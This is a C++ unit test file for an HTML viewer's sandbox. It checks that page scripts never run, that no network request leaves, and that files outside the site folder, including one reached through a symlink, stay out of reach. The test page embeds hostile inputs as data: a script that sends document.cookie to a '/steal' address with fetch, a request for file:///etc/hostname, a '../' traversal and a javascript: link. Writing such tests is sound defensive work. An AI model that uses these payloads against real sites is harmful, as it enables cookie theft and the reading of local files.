/*
 * Checks what an HTML page shown by VelkHtmlView can load and where its links lead. The fixture
 * builds a site folder with a picture, a stylesheet and a link pointing out of it, plus a picture
 * beside the folder. One test lays out and paints a whole page, then compares the view's text, its
 * list of refused addresses and a local server's connections. The other puts single addresses to
 * contained() and follow().
 */
#include "app/presentation/viewers/velk_html_view.h"
#include "tests/app/presentation/viewers/viewer_fixtures.h"
#include "tests/support/test_env.h"

#include <QDir>
#include <QFile>
#include <QPainter>
#include <QHostAddress>
#include <QTcpServer>
#include <QTemporaryDir>

#include <gtest/gtest.h>

using namespace parvolan;
using test::runUntil;

namespace {

class HtmlViewTest : public ::testing::Test {
protected:
    QTemporaryDir dir;
    QString site;
    QString outside;

    // A fatal failure here keeps the test body from running, so no test works on a half-built
    // folder.
    void SetUp() override {
        site = dir.filePath(QStringLiteral("site"));
        ASSERT_TRUE(QDir().mkpath(site));
        // This is a real picture, so a refusal cannot be put down to a missing or unreadable file.
        outside = dir.filePath(QStringLiteral("secret.png"));
        ASSERT_TRUE(test::writeBytes(outside, test::picture(8, 8, "PNG")));
        ASSERT_TRUE(test::writeBytes(site + QStringLiteral("/inside.png"), test::picture(8, 8, "PNG")));
        ASSERT_TRUE(test::writeBytes(site + QStringLiteral("/style.css"), "p { color: red; }"));
        // The link's own path lies inside the site while its target does not, so comparing path
        // text alone would let it through.
        ASSERT_TRUE(QFile::link(outside, site + QStringLiteral("/link.png")));
    }
};

TEST_F(HtmlViewTest, APageReachesNoNetworkAndNoFileOutsideItsFolderAndItsScriptsNeverRun) {
    // Any request from the page to this address would appear as a pending connection, as the test
    // never takes one off the queue.
    QTcpServer server;
    ASSERT_TRUE(server.listen(QHostAddress::LocalHost));
    const QString web = QStringLiteral("http://127.0.0.1:%1").arg(server.serverPort());
    const QString page = QStringLiteral(
                             "<html><head><link rel=\"stylesheet\" href=\"style.css\"></head><body>"
                             "<p>Visible text</p>"
                             "<script>document.write('SCRIPT RAN'); fetch('%1/steal?' + document.cookie);"
                             " var x = new XMLHttpRequest(); x.open('GET', 'file:///etc/hostname'); x.send();</script>"
                             "<img src=\"inside.png\"><img src=\"../secret.png\"><img src=\"file://%2\">"
                             "<img src=\"link.png\"><img src=\"%1/pixel.png\"><iframe src=\"%1/frame\"></iframe>"
                             "<a href=\"%1/away\">away</a></body></html>")
                             .arg(web, outside);
    VelkHtmlView view;
    view.setWidth(600);
    // The folder is set before the page, whose relative addresses depend on it.
    view.setFolder(site);
    view.setHtml(page);
    ASSERT_TRUE(runUntil([&] { return view.loads() > 0; }));
    // Layout asks for the pictures; give the page every chance to reach out.
    QImage canvas(600, 400, QImage::Format_ARGB32);
    QPainter painter(&canvas);
    view.paint(&painter);
    painter.end();
    // The result is dropped because running out of time is the expected outcome. The wait only
    // gives a late connection time to arrive before the check below.
    runUntil([&] { return server.hasPendingConnections(); }, 300);

    EXPECT_FALSE(server.hasPendingConnections());
    EXPECT_TRUE(view.plainText().contains(QLatin1String("Visible text")));
    // The script writes this text into the page, so its absence shows that document.write had no
    // effect.
    EXPECT_FALSE(view.plainText().contains(QLatin1String("SCRIPT RAN")));
    const QStringList refused = view.refused();
    EXPECT_FALSE(refused.contains(QStringLiteral("inside.png"))) << refused.join(QLatin1Char(' ')).toStdString();
    EXPECT_FALSE(refused.contains(QStringLiteral("style.css")));
    // Refused addresses are kept as the page wrote them, not as resolved paths, so link.png
    // appears under its own name.
    for (const QString& address : {QStringLiteral("../secret.png"), QStringLiteral("file://") + outside,
                                   QStringLiteral("link.png"), web + QStringLiteral("/pixel.png")})
        EXPECT_TRUE(refused.contains(address)) << address.toStdString() << " in " << refused.join(QLatin1Char(' ')).toStdString();
}

TEST_F(HtmlViewTest, OnlyFilesInsideTheFolderAreReachableAndLinksLeadInsideOrToTheBrowser) {
    EXPECT_TRUE(VelkHtmlView::contained(QStringLiteral("inside.png"), site).has_value());
    // The sub folder is never created; the address still passes because ".." cancels it and leaves
    // inside.png.
    EXPECT_TRUE(VelkHtmlView::contained(QStringLiteral("./sub/../inside.png"), site).has_value());
    EXPECT_FALSE(VelkHtmlView::contained(QStringLiteral("../secret.png"), site).has_value());
    EXPECT_FALSE(VelkHtmlView::contained(QStringLiteral("link.png"), site).has_value());
    EXPECT_FALSE(VelkHtmlView::contained(QStringLiteral("file://") + outside, site).has_value());
    EXPECT_FALSE(VelkHtmlView::contained(QStringLiteral("https://example.invalid/a.png"), site).has_value());
    EXPECT_FALSE(VelkHtmlView::contained(QStringLiteral("data:image/png;base64,AAAA"), site).has_value());

    VelkHtmlView view;
    view.setFolder(site);
    // No next.html exists in the fixture, so the answer rests on the address and not on finding
    // the file.
    EXPECT_EQ(view.follow(QStringLiteral("next.html")).value(QStringLiteral("kind")), QStringLiteral("inside"));
    EXPECT_EQ(view.follow(QStringLiteral("next.html")).value(QStringLiteral("target")), site + QStringLiteral("/next.html"));
    EXPECT_EQ(view.follow(QStringLiteral("https://example.invalid/")).value(QStringLiteral("kind")), QStringLiteral("web"));
    // Lying inside the folder is not enough to be followed: inside.png passes contained() but
    // gives "none" here, as does a page above the folder.
    for (const char* other : {"../up.html", "mailto:a@b.c", "tel:123", "javascript:alert(1)", "inside.png"})
        EXPECT_EQ(view.follow(QString::fromLatin1(other)).value(QStringLiteral("kind")), QStringLiteral("none")) << other;
}

} // namespace
